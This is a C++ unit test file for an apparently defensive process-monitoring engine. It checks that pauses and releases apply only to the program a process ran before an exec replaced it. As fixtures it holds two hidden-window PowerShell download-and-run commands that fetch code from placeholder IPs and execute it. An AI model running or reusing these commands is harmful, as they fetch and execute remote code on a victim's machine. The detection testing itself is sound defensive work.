// A process that replaces its program (a Linux exec) keeps its id and start: the watch cycle and
// the responders must judge and contain the program it runs now, never the one it replaced, and
// what was decided for the old program (a release, a pause) does not cover the new one.
#include <gtest/gtest.h>

#include <algorithm>

#include "watch/watch_world.h"

namespace brevant::testing {
namespace {

const char* const kCmdPath = "C:\\Windows\\System32\\cmd.exe";
constexpr const char* kPlainCommand = "cmd.exe /c dir";
constexpr const char* kDownloadAndRun =
    "cmd.exe /c powershell -w hidden -c \"IEX (New-Object "
    "Net.WebClient).DownloadString('http://198.51.100.7/a')\"";
constexpr const char* kOtherDownloadAndRun =
    "cmd.exe /c powershell -w hidden -c \"IEX (New-Object "
    "Net.WebClient).DownloadString('http://198.51.100.9/b')\"";

// explorer.exe (100) started CMD.EXE (200), which the cycle follows from its queued start.
struct Shell {
  explicit Shell(const char* command, uint8_t strength = 0) : world(true, strength) {
    world.add(100, 4, "explorer.exe", "C:\\Windows\\explorer.exe", 3600);
    world.add(200, 100, "CMD.EXE", kCmdPath, 10, command);
    world.fake.processes.update(200, [](fakes::FakeProcess& p) { p.exec_mark = 1; });
    world.sync();
    pair = {200, world.row(200).start};
  }
  ProcessStart start() { return world.start_of(200, "explorer.exe"); }
  const TrackedProgram* record() const {
    auto found = std::ranges::find_if(world.state.tracked, [&](const TrackedProgram& p) {
      return p.pid == pair.first && p.start == pair.second;
    });
    return found == world.state.tracked.end() ? nullptr : &*found;
  }
  // The actions of the cases a cycle reported.
  static std::vector<std::string> actions(const std::vector<Json>& cases) {
    std::vector<std::string> found;
    for (const Json& finding : cases) {
      if (!finding.contains("actions")) continue;
      for (const Json& action : finding["actions"]) found.push_back(action["action"]);
    }
    return found;
  }

  World world;
  ProcessPair pair;
};

// The shell the cycle follows as a plain command later runs a download-and-run command in its
// place, and a responder pauses the new program at once. However the cycle learns of it (its
// start queued or not yet, a copy of the process table taken before or after the exec), the
// pause is never let go: the case takes it over, for the new program.
TEST(CycleNewPrograms, ATrackedProgramWhoseImageChangesIsJudgedAsTheNewProgram) {
  struct Row {
    const char* label;
    bool start_queued;
    bool copy_after_exec;
  };
  for (const Row& row : {Row{"start queued, copy after the exec", true, true},
                         Row{"start queued, copy before the exec", true, false},
                         Row{"no start yet, copy before the exec", false, false},
                         Row{"no start yet, copy after the exec", false, true}}) {
    SCOPED_TRACE(row.label);
    Shell shell(kPlainCommand);
    EXPECT_TRUE(shell.world.cycle({shell.start()}).empty());
    ASSERT_NE(shell.record(), nullptr);

    shell.world.advance(5);
    const double exec_time = shell.world.now;
    shell.world.exec(200, kCmdPath, kDownloadAndRun, 2);
    ProcessStart new_start = shell.start();
    respond_to_start(shell.world.state, new_start, shell.world.now);
    ASSERT_EQ(shell.world.suspends(200), 1);

    if (row.copy_after_exec) shell.world.sync();
    StartQueue queued;
    if (row.start_queued) queued.push_back(new_start);
    std::vector<std::string> actions = Shell::actions(shell.world.cycle(queued));
    EXPECT_EQ(shell.world.suspends(200), 1) << "the pause was let go";

    // The next cycle, with a copy that shows the new program, has taken the pause over.
    shell.world.advance(1);
    shell.world.sync();
    for (std::string& action : Shell::actions(shell.world.cycle())) actions.push_back(action);
    EXPECT_EQ(actions, std::vector<std::string>{"paused"});
    EXPECT_EQ(shell.world.suspends(200), 1);
    EXPECT_TRUE(shell.world.state.responder_pauses.empty());
    ASSERT_EQ(shell.world.state.paused.size(), 1u);
    EXPECT_EQ(shell.world.state.paused[0].members, std::vector<ProcessPair>{shell.pair});
    const TrackedProgram* record = shell.record();
    ASSERT_NE(record, nullptr);
    EXPECT_EQ(record->cmdline, kDownloadAndRun);
    EXPECT_EQ(record->first_seen, exec_time);
    EXPECT_EQ(record->exec_mark, 2u);
  }
}

// A release lets go of the program the owner saw: that program is not paused again while it
// runs, but the program the process runs after an exec is judged and paused as any start, by
// the cycle or by a responder.
TEST(CycleNewPrograms, AReleaseCoversOnlyTheProgramItWasMadeFor) {
  for (bool by_responder : {false, true}) {
    SCOPED_TRACE(by_responder ? "a responder sees the exec" : "the cycle sees the exec");
    Shell shell(kDownloadAndRun);
    std::vector<Json> cases = shell.world.cycle({shell.start()});
    ASSERT_EQ(Shell::actions(cases), std::vector<std::string>{"paused"});
    finish_paused(shell.world.state, cases[0]["key"].get<std::string>(), FinishHow::release,
                  shell.world.snapshot->lock()->processes, shell.world.now, false);
    ASSERT_EQ(shell.world.suspends(200), 0);

    // The released program runs on, judged again at each cycle and left running.
    shell.world.advance(5);
    shell.world.cycle();
    respond_to_start(shell.world.state, shell.start(), shell.world.now);
    EXPECT_EQ(shell.world.suspends(200), 0);

    shell.world.advance(5);
    shell.world.exec(200, kCmdPath, kOtherDownloadAndRun, 2);
    if (by_responder) {
      respond_to_start(shell.world.state, shell.start(), shell.world.now);
      EXPECT_EQ(shell.world.suspends(200), 1);
    }
    shell.world.sync();
    shell.world.cycle();
    EXPECT_EQ(shell.world.suspends(200), 1);
    EXPECT_FALSE(shell.world.state.released_pairs.contains(shell.pair));
    ASSERT_EQ(shell.world.state.paused.size(), 1u);
    EXPECT_EQ(shell.world.state.paused[0].members, std::vector<ProcessPair>{shell.pair});
  }
}

// The same holds for the other pairs the engine keeps as handled: a paused program that another
// program let run again, and one whose end failed, are not acted on again while they run the
// program they were handled for; the program either runs after an exec is.
TEST(CycleNewPrograms, AHandledPairCoversOnlyTheProgramItWasHandledFor) {
  struct Row {
    const char* label;
    uint8_t strength;
    const char* action;
  };
  for (const Row& row : {Row{"paused, then let run by another program", 0, "paused"},
                         Row{"ended, but it outlived the end", 2, "stop_failed"}}) {
    SCOPED_TRACE(row.label);
    Shell shell(kDownloadAndRun, row.strength);
    shell.world.fake.processes.fail_terminate = true;
    ASSERT_EQ(Shell::actions(shell.world.cycle({shell.start()})),
              std::vector<std::string>{row.action});
    shell.world.fake.processes.update(200, [](fakes::FakeProcess& p) { p.suspend_count = 0; });

    shell.world.advance(5);
    EXPECT_TRUE(Shell::actions(shell.world.cycle()).empty());

    shell.world.advance(5);
    shell.world.exec(200, kCmdPath, kOtherDownloadAndRun, 2);
    shell.world.sync();
    EXPECT_EQ(Shell::actions(shell.world.cycle()), std::vector<std::string>{row.action});
  }
}

// A start read before the exec can reach a responder after the new program was paused: it tells
// of another program than the pause's, but the process runs the paused one, so nothing is undone
// and nothing suspended twice.
TEST(CycleNewPrograms, AStartOfTheProgramBeforeTheExecUndoesNoPause) {
  Shell shell(kDownloadAndRun);
  ProcessStart before_exec = shell.start();
  shell.world.exec(200, kCmdPath, kOtherDownloadAndRun, 2);
  shell.world.sync();
  ASSERT_EQ(Shell::actions(shell.world.cycle({shell.start()})), std::vector<std::string>{"paused"});
  respond_to_start(shell.world.state, before_exec, shell.world.now);
  EXPECT_EQ(shell.world.suspends(200), 1);
  EXPECT_TRUE(shell.world.state.paused_pairs.contains(shell.pair));
  EXPECT_FALSE(shell.world.state.responder_acted);
}

}  // namespace
}  // namespace brevant::testing
